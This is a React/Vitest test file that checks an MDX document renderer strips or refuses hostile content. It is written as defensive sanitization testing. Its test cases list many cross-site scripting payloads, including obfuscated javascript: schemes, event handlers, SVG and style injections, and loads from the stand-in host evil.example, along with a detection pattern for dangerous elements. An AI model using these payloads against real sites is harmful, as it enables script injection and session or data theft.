import { render, screen } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import { MdxDocument } from "@/documents/runtime/MdxDocument";
import type { ComponentMap } from "@/documents/mdx/renderTree";
import { NextTamaguiProvider } from "@/theme/NextTamaguiProvider";

// Documents are written by other people and the page can call native commands: whatever a document holds, what
// reaches the DOM runs nothing, loads no code and links only to addresses the guard allows.

function renderDocument(text: string, components?: ComponentMap) {
  render(
    <NextTamaguiProvider>
      <MdxDocument doc={null} components={components}>
        {text}
      </MdxDocument>
    </NextTamaguiProvider>,
  );
  return screen.getByTestId("MdxDocument");
}

const codeElements = "script, iframe, frame, frameset, object, embed, base, meta, link, form, style, svg, use, template, noscript, foreignObject";
const safeAddress = /^(https?:|mailto:|tel:|data:(image|audio|video)\/|blob:|#|\/(?!\/)|[^:]*$)/i;

/** What an inert rendering may not hold; empty when there is nothing. */
function hazards(root: HTMLElement): string[] {
  const found = [...root.querySelectorAll(codeElements)].map((element) => `<${element.localName}>`);
  for (const element of root.querySelectorAll("*")) {
    for (const { name, value } of element.attributes) {
      const attribute = `${element.localName}[${name}=${JSON.stringify(value)}]`;
      if (/^on/i.test(name) || /^(srcset|action|formaction|xlink:href|http-equiv)$/i.test(name)) found.push(attribute);
      if (name === "style" && /url\(|expression\(|javascript:/i.test(value)) found.push(attribute);
      if (/^(href|src|poster|data)$/i.test(name) && !safeAddress.test(value.trim())) found.push(attribute);
    }
  }
  return found;
}

describe("a hostile document renders inert", () => {
  it.each([
    ["raw script", "<script>alert(1)</script>after"],
    ["script with a source", '<script src="https://evil.example/x.js"></script>after'],
    ["image with onerror", '<img src="x" onerror="alert(1)" />after'],
    ["JSX event handler as text", '<div onClick="alert(1)" onMouseOver="alert(2)">after</div>'],
    ["javascript: link", "[after](javascript:alert(1))"],
    ["mixed case scheme", "[after](JaVaScRiPt:alert(1))"],
    ["entity-obfuscated scheme in Markdown", "[after](jav&#x61;script:alert(1))"],
    ["entity-obfuscated scheme in JSX", '<a href="jav&#x61;script:alert(1)">after</a>'],
    ["tab inside the scheme", '<a href={"java\\tscript:alert(1)"}>after</a>'],
    ["control character before the scheme", '<a href={"\\u0001javascript:alert(1)"}>after</a>'],
    ["line break inside the scheme", '<a href={"java\\nscript:alert(1)"}>after</a>'],
    ["data:text/html link", "[after](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)"],
    ["vbscript: link", "[after](vbscript:msgbox(1))"],
    ["javascript: image", "![after](javascript:alert(1))"],
    ["data:text/html image", '<img src="data:text/html,<b>x</b>" alt="pic" />after'],
    ["srcset on an image", '<img src="https://example.com/a.png" srcSet="javascript:alert(1) 1x" alt="pic" />after'],
    ["xlink:href on SVG", '<svg><a xlinkHref="javascript:alert(1)"><text>x</text></a></svg>after'],
    ["SVG with a script", "<svg><script>alert(1)</script></svg>after"],
    ["style attribute with url()", '<div style="background:url(https://evil.example/track.png)">after</div>'],
    ["style object with an expression", '<div style={{ width: "expression(alert(1))", background: "url(javascript:alert(1))" }}>after</div>'],
    ["style element", "<style>@import url(https://evil.example/x.css);</style>after"],
    ["iframe", '<iframe src="https://evil.example/"></iframe>after'],
    ["object and embed", '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf" />after'],
    ["base", '<base href="https://evil.example/" />after'],
    ["meta refresh", '<meta httpEquiv="refresh" content="0;url=javascript:alert(1)" />after'],
    ["form with an action", '<form action="https://evil.example/"><button formAction="javascript:alert(1)">after</button></form>'],
    ["link element", '<link rel="stylesheet" href="https://evil.example/x.css" />after'],
    ["the program's own classes", '<div className="desktop-startup app-drag-region">after</div>'],
  ])("%s", (_name, text) => {
    const root = renderDocument(text);
    expect(hazards(root)).toEqual([]);
    expect(root.textContent).toContain("after");
    expect(root.querySelector(".desktop-startup, .app-drag-region")).toBeNull();
  });

  it.each([
    ["a free-standing expression", "{alert(1)}"],
    ["an expression in text", "Hello {window.location}"],
    ["an attribute expression", '<a href={"java" + "script:alert(1)"}>x</a>'],
    ["a function as a property", "<TextColor value={() => alert(1)}>x</TextColor>"],
    ["an arrow in an object", "<TextColor value={{ run: () => alert(1) }}>x</TextColor>"],
    ["a spread", "<TextColor {...window}>x</TextColor>"],
    ["an import", 'import x from "https://evil.example/x.js"\n\ntext'],
    ["an export", "export const x = alert(1)\n\ntext"],
  ])("refuses %s before anything is rendered", (_name, text) => {
    const root = renderDocument(text);
    expect(screen.getByTestId("MdxDocument.Error")).toBeTruthy();
    expect(hazards(root)).toEqual([]);
    expect(root.querySelector("a")).toBeNull();
  });

  it("hands a component only the properties a document may set, with guarded addresses", () => {
    const received: Record<string, unknown>[] = [];
    const Probe = (props: Record<string, unknown>) => {
      received.push(props);
      return null;
    };
    renderDocument(
      '<Probe label="kept" count={2} options={["a"]} onClick="alert(1)" onload="alert(1)" style={{ color: "red" }} ' +
        'className="desktop-startup" render="script" as="iframe" dangerouslySetInnerHTML={{ __html: "<img src=x onerror=alert(1)>" }} ' +
        'href="javascript:alert(1)" src="data:text/html,x" poster="https://example.com/p.png" />',
      { Probe },
    );
    expect(received.at(-1)).toEqual({ label: "kept", count: 2, options: ["a"], poster: "https://example.com/p.png" });
  });
});
